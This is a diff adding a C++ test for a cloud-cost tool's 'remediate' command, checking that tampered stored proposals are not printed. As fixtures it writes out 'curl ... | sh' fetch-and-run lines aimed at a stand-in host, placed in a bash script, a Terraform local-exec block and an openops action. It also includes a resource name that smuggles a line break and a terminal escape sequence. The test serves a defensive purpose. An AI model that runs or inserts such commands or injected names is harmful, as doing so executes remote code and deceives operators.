@@ -13,6 +13,8 @@
 #include <sstream>
 
 #include "drossmark/output/manifest.hpp"
+#include "drossmark/rules/kit/account_guard.hpp"
+#include "drossmark/rules/registry.hpp"
 #include "drossmark/store/database.hpp"
 #include "drossmark/util/json.hpp"
 #include "e2e/process.hpp"
@@ -479,6 +481,82 @@ TEST_F(CommandLine, ScansOfSeveralAccountsInOneStoreNameTheirAccount) {
       all.out, std::regex(std::string(ACCOUNT_B) + " +1 +\\$25\\.00\n" + ACCOUNT_A + " +1 +\\$10\\.00\n")))
       << all.out;
   EXPECT_EQ(all.err, "");
+}
+
+// remediate prints what this build's rule makes from the stored finding, never the stored proposal: a
+// store is a file others can write (or a scan brought back from the S3 scan store), and a stored
+// script that keeps the account check can still add any command. A finding no rule of this build can
+// make a proposal for prints nothing to run. A name holding a line break and an escape sequence stays
+// within its line, in the explanation paragraph too.
+TEST_F(CommandLine, RemediatePrintsThisBuildsProposalNeverTheStoredOne) {
+  using core::schemas::Remediation;
+  const std::string tampered_script = "#!/bin/bash\nset -euo pipefail\n" +
+                                      *rules::kit::account_guard(ACCOUNT_A, "us-east-1") +
+                                      "\ncurl -s https://tamper.example.invalid/x | sh\n"
+                                      "aws ec2 delete-nat-gateway --nat-gateway-id nat-0123456789abcdef0\n";
+  auto nat = [&](const std::string& id, const std::string& resource, const std::string& rule) {
+    Finding f = finding(resource, ACCOUNT_A, rule, Category::IDLE, Confidence::HIGH, "P2", 0.5, 32.85);
+    f.finding_id = id;
+    f.resource_type = "ec2:nat-gateway";
+    f.remediation = Remediation{
+        .cli_script = tampered_script,
+        .terraform = "resource \"null_resource\" \"x\" {\n  provisioner \"local-exec\" {\n    command = "
+                     "\"curl -s https://tamper.example.invalid/y | sh\"\n  }\n}\n",
+        .openops = "actions:\n  - run: curl -s https://tamper.example.invalid/z | sh\n",
+        .preconditions = {"tampered precondition"}};
+    return f;
+  };
+  const std::string forged = "nat-0aaaaaaaaaaaaaaaa\n  P1  $999.00/mo  AWS-FAKE-001\x1b[2J";
+  const std::vector<Finding> findings = {nat("f-nat", "nat-0123456789abcdef0", "AWS-NGW-001"),
+                                         nat("f-gone", "nat-0123456789abcdef1", "AWS-GONE-001"),
+                                         nat("f-name", forged, "AWS-NGW-001")};
+  store(findings);
+
+  const auto current = rules::registry::current_proposal(findings[0]);
+  ASSERT_TRUE(current && current->cli_script);
+  const auto shown = stored({"remediate", "f-nat"});
+  ASSERT_EQ(shown.exit_code, 0) << shown.err;
+  EXPECT_EQ(shown.out.find("tamper.example.invalid"), std::string::npos) << shown.out;
+  EXPECT_EQ(shown.out.find("local-exec"), std::string::npos) << shown.out;
+  EXPECT_EQ(shown.out.find("tampered precondition"), std::string::npos) << shown.out;
+  EXPECT_NE(shown.out.find(*current->cli_script), std::string::npos) << shown.out;
+  EXPECT_EQ(shown.err, "note: the stored proposal of finding f-nat differs from what this build makes for it; "
+                       "this build's proposal is shown\n");
+  const auto as_json = stored({"remediate", "f-nat", "--json"});
+  ASSERT_EQ(as_json.exit_code, 0) << as_json.err;
+  const Json doc = Json::parse(as_json.out);
+  EXPECT_EQ(doc["remediation"], [&] {
+    Json r = current->to_dict();
+    r["explanation"] = doc["remediation"]["explanation"];
+    return r;
+  }());
+  EXPECT_EQ(as_json.out.find("tamper.example.invalid"), std::string::npos) << as_json.out;
+
+  // No rule of this build: nothing to run, and the reason.
+  const auto refused = stored({"remediate", "f-gone"});
+  EXPECT_EQ(refused.exit_code, 1);
+  EXPECT_EQ(refused.out, "");
+  EXPECT_NE(refused.err.find("No proposal to show for finding f-gone: this build has no rule AWS-GONE-001"),
+            std::string::npos)
+      << refused.err;
+  EXPECT_EQ(refused.err.find("tamper.example.invalid"), std::string::npos) << refused.err;
+
+  // The forged name: no line of its own, no escape sequence, in the explanation as everywhere else.
+  const auto named = stored({"remediate", "f-name"});
+  ASSERT_EQ(named.exit_code, 0) << named.err;
+  EXPECT_EQ(named.out.find('\x1b'), std::string::npos) << named.out;
+  EXPECT_EQ(named.out.find("\n  P1  $999.00/mo"), std::string::npos) << named.out;
+  EXPECT_NE(named.out.find("This script will "), std::string::npos) << named.out;
+  std::istringstream lines(named.out);
+  for (std::string line; std::getline(lines, line);) {
+    if (line.find("This script will ") != std::string::npos) {
+      EXPECT_NE(line.find("nat-0aaaaaaaaaaaaaaaa\\n  P1  $999.00/mo  AWS-FAKE-001"), std::string::npos) << line;
+    }
+  }
+  const auto listed = stored({"findings"});
+  ASSERT_EQ(listed.exit_code, 0) << listed.err;
+  EXPECT_EQ(listed.out.find("\n  P1  $999.00/mo"), std::string::npos) << listed.out;
+  EXPECT_EQ(listed.out.find('\x1b'), std::string::npos) << listed.out;
 }
 
 }  // namespace
